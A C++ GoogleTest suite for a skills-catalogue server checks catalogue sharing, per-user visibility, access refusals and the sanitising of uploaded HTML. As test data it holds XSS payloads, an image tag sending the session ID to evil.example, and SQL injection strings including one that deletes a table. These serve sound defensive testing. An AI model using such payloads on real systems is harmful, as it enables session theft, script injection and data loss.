// The skills attribute catalogue end to end: "DST" sessions fetch it from
// the server on the demonstration database (command 10), in process and
// over loopback TCP, and share it; the sqlite3 program is the oracle for
// what it holds.

#include <gtest/gtest.h>

#include <functional>
#include <memory>
#include <sstream>
#include <string>
#include <utility>
#include <vector>

#include "demo/demo_support.h"
#include "database/attributes/attribute_view.h"
#include "database/attributes/session_catalogue.h"
#include "database/attributes/shared_catalogue.h"
#include "database/session.h"
#include "database/thread_state.h"
#include "appclient/connection/distributed_connection.h"
#include "appclient/data/updates_passer.h"
#include "appclient/driver/dist_database.h"
#include "datapath/attribute_fixture.h"
#include "datapath/datapath_fixture.h"
#include "datapath/restoring_fixture.h"
#include "protocol/protocol_errors.h"
#include "support/html5_oracle.h"

namespace kov::appserver::datapath_test {
namespace {

// The tests write only value rows: a suite's tests share one server per
// transport, started with the suite's set-up statements, and each test's
// writes are put back at its end (restoring_fixture.h); the catalogues the
// process shares are forgotten around each test.
class AttributeCatalogueTest : public RestoringServerDataPathTest {
 protected:
  explicit AttributeCatalogueTest(
      std::vector<std::string> setUp = {
          // jsmith's role sees only the leaves of the tree.
          "UPDATE SKS SET SKS_CLOB = '_ISPARENTNODE() = FALSE' "
          "WHERE SKS_ROL_ID = 2 AND SKS_SFT_ID = 1",
          // An uploaded rendering that tries to run script in the portal.
          "UPDATE HTB SET HTB_VALUE = CAST('<p onclick=\"steal()\">First aid</p>"
          "<script>alert(1)</script><a href=\" javascript:alert(2)\">renew</a>"
          "<img src=\"data:image/png;base64,AA\">' AS BLOB) WHERE HTB_AVB_ID = 2"})
      : RestoringServerDataPathTest(std::move(setUp)) {}

  std::string Query(const std::string& sql) const {
    return demo_test::Sqlite3(server_->DatabasePath(), sql);
  }
  // Writes set-up rows with the sqlite3 program; raises when that fails.
  void Sqlite3Write(const std::string& sql) const {
    demo_test::Sqlite3Write(server_->DatabasePath(), sql);
  }

  SharedCatalogueReset reset_;
};

std::string Trimmed(std::string text) {
  while (!text.empty() && (text.back() == '\n' || text.back() == '\r')) text.pop_back();
  return text;
}

TEST_P(AttributeCatalogueTest, TwoSessionsShareOneCatalogueFetchedOnce) {
  std::unique_ptr<database::TQ3Database> first = LogOn("Administrator", kAdminPassword);
  std::unique_ptr<database::TQ3Database> second = LogOn("jsmith", kUserPassword);
  const int64_t before = database::AttributeCatalogueLoadCount();
  const int64_t messagesBefore = gMessagesThisThread;
  const auto core = database::SessionAttributeCollection(*first).Core();
  const int64_t afterFirst = database::AttributeCatalogueLoadCount();
  EXPECT_EQ(gMessagesThisThread - messagesBefore, 1) << "one message: command 10";
  EXPECT_GE(afterFirst - before, 1);
  EXPECT_EQ(database::SessionAttributeCollection(*second).Core(), core);
  EXPECT_EQ(database::AttributeCatalogueLoadCount(), afterFirst) << "the second session loads nothing";
  EXPECT_EQ(gMessagesThisThread - messagesBefore, 1);
  ASSERT_GT(core->GetAttrCount(), 0);
}

TEST_P(AttributeCatalogueTest, TheFetchedCatalogueHoldsWhatTheMetadataTablesHold) {
  std::unique_ptr<database::TQ3Database> session = LogOn("Administrator", kAdminPassword);
  database::TAttributeCollection& catalogue = database::SessionAttributeCollection(*session);

  std::ostringstream attrs;
  for (int32_t i = 0; i < catalogue.GetAttrCount(); ++i) {
    const database::RAttr a = catalogue.GetAttrInd(i);
    attrs << a.ID << "|" << a.Description << "|" << a.AttrClass << "|" << a.TopLevel << "|"
          << a.IsAchievement << "\n";
  }
  EXPECT_EQ(Trimmed(attrs.str()), Query("SELECT ATR_ID, ATR_DESCR, ATR_ACL_ID, ATR_TOPLEVEL, "
                                        "COALESCE(ATR_ISACHIEVEMENT_BIT, 0) FROM ATR "
                               "ORDER BY ATR_ID"));

  std::ostringstream children;
  for (int32_t child : catalogue.GetAttr(6).ChildNodes) children << child << "\n";
  EXPECT_EQ(Trimmed(children.str()), Query("SELECT ATC_CHD_ATR_ID FROM ATC WHERE ATC_PAR_ATR_ID = 6 "
                                  "ORDER BY ATC_ORDER"));

  const database::RAttr certificate = catalogue.GetAttr("safety certificate");
  ASSERT_EQ(certificate.SecurityProperties.size(), 1u);
  EXPECT_EQ(certificate.SecurityProperties[0].Key, "Office");
  std::string offices;
  for (const std::string& v : certificate.SecurityProperties[0].Values) offices += v + "\n";
  EXPECT_EQ(Trimmed(offices), Query("SELECT ASP_VALUE FROM ASP WHERE ASP_ATR_ID = 10 ORDER BY ASP_VALUE"));

  std::ostringstream fields;
  for (const database::RAttrField& f : catalogue.GetAttrClass("Qualification").fields)
    fields << f.ID << "|" << f.Name << "|" << catalogue.GetAttrFieldType(f.FieldType).Table << "|"
           << f.EditRule << "|" << f.RequestRule << "|" << f.TypeName << "|" << f.Order << "\n";
  EXPECT_EQ(Trimmed(fields.str()), Query("SELECT ACF_ID, ACF_DESCR, AFT_TABLE, ACF_RULES, ACF_REQUESTRULES, "
                                "ACF_TYPE, ACF_ORDER "
                                "FROM ACF JOIN AFT ON AFT_TYPE = ACF_TYPE WHERE ACF_ACL_ID = 2 "
                                "ORDER BY ACF_ORDER"));

  std::ostringstream levels;
  for (const database::RLevel& l : catalogue.GetLevelGroup("language level").Levels)
    levels << l.Value << "|" << l.Description << "|" << l.ID << "|" << l.NextValue << "|" << l.Level
           << "\n";
  EXPECT_EQ(Trimmed(levels.str()), Query("SELECT ALV_VALUE, ALV_DESCR, ALV_ID, COALESCE(ALV_NEXT_VALUE, 0), "
                                "ALV_LVL FROM ALV WHERE ALV_ALG_ID = 2 "
                                "ORDER BY ALV_VALUE"));

  EXPECT_EQ(std::to_string(catalogue.GetAttrSet("Skills").RequestSetID),
            Trimmed(Query("SELECT ATB_REQUESTATB_ID FROM ATB WHERE ATB_SETNAME = 'Skills'")));
  // Top-level attributes in description order.
  ASSERT_EQ(catalogue.TopLevelNodesCount(), 2);
  EXPECT_EQ(catalogue.GetTopLevelNode(0).Description, "Qualifications");
  EXPECT_EQ(catalogue.GetTopLevelNode(1).Description, "Skills");
  try {
    catalogue.GetAttr(999);
    ADD_FAILURE() << "an unknown attribute was found";
  } catch (const database::EAttributeCatalogueError& e) {
    EXPECT_STREQ(e.what(), "No Matching Attribute");
  }
}

TEST_P(AttributeCatalogueTest, VisibilityFollowsEachUsersSkillLogic) {
  std::unique_ptr<database::TQ3Database> admin = LogOn("Administrator", kAdminPassword);
  std::unique_ptr<database::TQ3Database> smith = LogOn("jsmith", kUserPassword);
  struct Case {
    int32_t attr;
    bool adminSees, smithSees;
  };
  // 1 and 6 have children; 3 and 12 are leaves.
  for (const Case c : {Case{1, true, false}, Case{6, true, false}, Case{3, true, true},
                       Case{12, true, true}}) {
    {
      const auto current = database::MakeCurrent(*admin);
      EXPECT_EQ(database::SessionAttributeCollection(*admin).GetAttr(c.attr, true).Visible, c.adminSees) << c.attr;
    }
    const auto current = database::MakeCurrent(*smith);
    EXPECT_EQ(database::SessionAttributeCollection(*smith).GetAttr(c.attr, true).Visible, c.smithSees) << c.attr;
    EXPECT_FALSE(database::SessionAttributeCollection(*smith).GetAttr(c.attr).Visible) << "not asked";
  }
}

// The enumeration of value columns: three per level-rated field.
TEST_P(AttributeCatalogueTest, EnumeratesTheValueColumnsOfEveryClassedAttribute) {
  std::unique_ptr<database::TQ3Database> session = LogOn("Administrator", kAdminPassword);
  std::vector<std::string> spanish;
  database::SessionAttributeCollection(*session).Core()->EnumerateAttributeFields(
      [&](const std::string& attr, const std::string& field, core::TFieldType) {
        if (attr == "Spanish") spanish.push_back(field);
      });
  EXPECT_EQ(spanish, (std::vector<std::string>{"Level", "Level_LVL", "Level_TXT"}));
}

// The server's updates passer: blob pages and values by fixed retrieval
// forms only.
TEST_P(AttributeCatalogueTest, ATextBlobComesBackAsAnEscapedPageWithItsSearchTerms) {
  std::unique_ptr<database::TQ3Database> smith = LogOn("jsmith", kUserPassword);
  appclient::TDistUpdatesPasser passer(CommunicatorOf(*smith));
  const std::string page = passer.GetHTMLBlobAttribute(2, 1, 10, 3, "level, \"site safety\", '");
  EXPECT_NE(page.find("Site safety certificate<BR>\nLevel 2 &lt;passed&gt; &amp; filed<BR>\n"
                      "Valid until 2028</div></body></html>"),
            std::string::npos)
      << page;
  EXPECT_NE(page.find("highlightEscapedSearchTerms(replacequote('level'), true);"
                      "highlightEscapedSearchTerms(replacequote('site%20safety'), true);"),
            std::string::npos)
      << page;
  EXPECT_NE(page.find("http-equiv=\"Content-Security-Policy\" content=\"default-src 'none'; "
                      "script-src 'self' 'unsafe-hashes' 'sha256-"),
            std::string::npos)
      << page;
  EXPECT_EQ(passer.GetHTMLBlobAttribute(2, 1, 10, 99, ""), "") << "no such blob";
}

TEST_P(AttributeCatalogueTest, AStoredRenderingIsServedOnlyAfterSanitising) {
  std::unique_ptr<database::TQ3Database> admin = LogOn("Administrator", kAdminPassword);
  appclient::TDistUpdatesPasser passer(CommunicatorOf(*admin));
  const std::string page = passer.GetHTMLBlobAttribute(1, 1, 11, 3, "");
  EXPECT_NE(page.find("<p>First aid</p>"), std::string::npos) << page;
  EXPECT_NE(page.find("data:image/png"), std::string::npos) << "images may stay inline";
  // The page's own head loads the portal's script; the stored part is the body.
  const size_t body = page.find("<body");
  ASSERT_NE(body, std::string::npos) << page;
  for (const char* gone : {"onclick", "<script", "alert(1)", "javascript:"})
    EXPECT_EQ(page.find(gone, body), std::string::npos) << gone << " in " << page;
}

// An uploaded HTML file as jsmith's certificate: comment markup that a
// browser ends earlier than libxml2, an embedded object, and the portal's
// placeholders that would carry the session ID to another site. As a
// browser reads the page, nothing of the file runs, no placeholder of the
// file is left to replace, what follows the embedded object stays, and the
// page's policy is in its head (the default head text ends with an element
// that closes the head).
TEST_P(AttributeCatalogueTest, AnUploadedHtmlPageRunsNothingAndKeepsNoPlaceholders) {
  Sqlite3Write(
      "UPDATE AVB SET AVB_FILENAME = 'cert.html', AVB_VALUE = CAST('<p>Cert</p>"
      "<!--><img src=x onerror=alert(1)>--><!---><a href=javascript:alert(2)>x</a>-->"
      "<embed src=\"movie.swf\" type=\"application/x-shockwave-flash\">"
      "<img src=\"https://evil.example/?s=__SESSIONID__&b=__BASEURL__\">"
      "<p title=\"__DOWNLOAD__\">__SESSIONID__</p>' AS BLOB) WHERE AVB_ID = 1");
  std::unique_ptr<database::TQ3Database> smith = LogOn("jsmith", kUserPassword);
  appclient::TDistUpdatesPasser passer(CommunicatorOf(*smith));
  const std::string page = passer.GetHTMLBlobAttribute(2, 1, 10, 3, "cert");
  const size_t content = page.find("<div");
  ASSERT_NE(content, std::string::npos) << page;
  EXPECT_NE(page.find("<p>Cert</p>", content), std::string::npos) << page;
  EXPECT_EQ(test_support::Html5LiveCode(page.substr(content)), "") << page;
  for (const char* word : {"__SESSIONID__", "__BASEURL__", "__DOWNLOAD__"})
    EXPECT_EQ(page.find(word, content), std::string::npos) << word << " in " << page;
  // Shown as written: the reference reads back as an underscore.
  EXPECT_NE(page.find(">_&#95;SESSIONID_&#95;</p>", content), std::string::npos) << page;
  EXPECT_EQ(page.find("<embed", content), std::string::npos) << page;
  EXPECT_EQ(test_support::Html5HeadMetas(page), "Content-Security-Policy\n") << page;
  // A text file's page too.
  Sqlite3Write("UPDATE AVB SET AVB_FILENAME = 'cert.txt' WHERE AVB_ID = 1");
  const std::string text = passer.GetHTMLBlobAttribute(2, 1, 10, 3, "");
  EXPECT_EQ(text.find("__SESSIONID__"), std::string::npos) << text;
  EXPECT_EQ(test_support::Html5HeadMetas(text), "Content-Type\nContent-Security-Policy\n")
      << text;
}

// The server reads only values the user may see: jsmith's rights reach his
// own resource only, and his "Skills.Visible" logic hides parent attributes.
TEST_P(AttributeCatalogueTest, AUserReadsOnlyTheValuesTheUserMaySee) {
  Sqlite3Write(
      "INSERT INTO AVC (AVC_TBL_ID, AVC_ATB_ID, AVC_ATR_ID, AVC_ACF_ID, AVC_VALUE) "
      "VALUES (2, 1, 9, 4, 'Hidden from jsmith')");
  std::unique_ptr<database::TQ3Database> smith = LogOn("jsmith", kUserPassword);
  appclient::TDistUpdatesPasser passer(CommunicatorOf(*smith));
  struct Case {
    std::function<void()> read;
    const char* refusal;
  };
  const Case cases[] = {
      {[&] { passer.GetHTMLBlobAttribute(1, 1, 11, 3, ""); },
       "No right to the skills of resource 1"},
      {[&] { passer.GetStringData("AVB_TBL_ID = 1 and AVB_ATR_ID = 11 and AVB_ACF_ID = 3 and "
                                  "AVB_ATB_ID = 1"); },
       "No right to the skills of resource 1"},
      {[&] { passer.GetStringData(":AVC:AVC_VALUE:AVC_TBL_ID = 1 and AVC_ATR_ID = 10 and "
                                  "AVC_ACF_ID = 4 and AVC_ATB_ID = 1"); },
       "No right to the skills of resource 1"},
      {[&] { passer.GetHTMLBlobAttribute(9999, 1, 10, 3, ""); }, "No record 9999 of table RES"},
      {[&] { passer.GetStringData(":AVC:AVC_VALUE:AVC_TBL_ID = 2 and AVC_ATR_ID = 9 and "
                                  "AVC_ACF_ID = 4 and AVC_ATB_ID = 1"); },
       "No right to view the skill 9"},
  };
  for (const Case& c : cases) {
    try {
      c.read();
      ADD_FAILURE() << c.refusal;
    } catch (const protocol::EServerException& e) {
      EXPECT_NE(std::string(e.what()).find(std::string("ESkillSecurityViolation: ") + c.refusal),
                std::string::npos)
          << e.what();
    }
  }
  // His own values stay readable.
  EXPECT_EQ(passer.GetStringData(":AVC:AVC_VALUE:AVC_TBL_ID = 2 and AVC_ATR_ID = 10 and "
                                 "AVC_ACF_ID = 4 and AVC_ATB_ID = 1"),
            "Passed with distinction.");
}

TEST_P(AttributeCatalogueTest, ValuesAreReadOnlyThroughTheFixedRetrievalForms) {
  std::unique_ptr<database::TQ3Database> smith = LogOn("jsmith", kUserPassword);
  appclient::TDistUpdatesPasser passer(CommunicatorOf(*smith));
  EXPECT_EQ(passer.GetStringData(
                ":AVC:AVC_VALUE:AVC_TBL_ID = 2 and AVC_ATR_ID = 10 and AVC_ACF_ID = 4 and "
                "AVC_ATB_ID = 1"),
            Trimmed(Query("SELECT AVC_VALUE FROM AVC WHERE AVC_TBL_ID = 2")));
  EXPECT_EQ(passer.GetStringData(
                "AVB_TBL_ID = 2 and AVB_ATR_ID = 10 and AVB_ACF_ID = 3 and AVB_ATB_ID = 1"),
            Trimmed(Query("SELECT CAST(AVB_VALUE AS TEXT) FROM AVB WHERE AVB_ID = 1")));
  for (const char* hostile :
       {"AVB_TBL_ID = 2 or 1=1", "AVB_TBL_ID = 2 and AVB_ATR_ID = 10 and AVB_ACF_ID = 3 and "
                                 "AVB_ATB_ID = 1; DELETE FROM AVB",
        ":AVC:AVC_VALUE:AVB_TBL_ID = 2 and AVB_ATR_ID = 10 and AVB_ACF_ID = 3 and AVB_ATB_ID = 1",
        "AVB_TBL_ID = 99999999999 and AVB_ATR_ID = 10 and AVB_ACF_ID = 3 and AVB_ATB_ID = 1"}) {
    try {
      passer.GetStringData(hostile);
      ADD_FAILURE() << hostile;
    } catch (const protocol::EServerException& e) {
      EXPECT_NE(std::string(e.what()).find("ERefusedRetrieval"), std::string::npos) << e.what();
    }
  }
  EXPECT_EQ(Trimmed(Query("SELECT COUNT(*) FROM AVB")), "2");
}

INSTANTIATE_TEST_SUITE_P(Transports, AttributeCatalogueTest,
                         ::testing::Values(Transport::InProcess, Transport::Tcp, Transport::Tls),
                         AttributeTransportName);

// A catalogue that fails to load on the server is neither sent nor shared,
// on either end: once the fault is mended, the next session loads it.
class BrokenCatalogueTest : public AttributeCatalogueTest {
 protected:
  BrokenCatalogueTest()
      : AttributeCatalogueTest({"INSERT INTO AFT (AFT_ID, AFT_TYPE, AFT_TABLE) "
                                "VALUES (9, 'Missing', 'AVX')"}) {}
};

TEST_P(BrokenCatalogueTest, AFailedLoadIsNotSharedAndTheNextSessionLoadsAgain) {
  std::unique_ptr<database::TQ3Database> first = LogOn("Administrator", kAdminPassword);
  EXPECT_EQ(database::SessionAttributeCollection(*first).GetAttrCount(), 0);
  Sqlite3Write("DELETE FROM AFT WHERE AFT_ID = 9");
  std::unique_ptr<database::TQ3Database> second = LogOn("Administrator", kAdminPassword);
  EXPECT_GT(database::SessionAttributeCollection(*second).GetAttrCount(), 0);
  EXPECT_NE(database::SessionAttributeCollection(*second).Core(), database::SessionAttributeCollection(*first).Core());
}

INSTANTIATE_TEST_SUITE_P(Transports, BrokenCatalogueTest,
                         ::testing::Values(Transport::InProcess, Transport::Tcp, Transport::Tls),
                         AttributeTransportName);

}  // namespace
}  // namespace kov::appserver::datapath_test
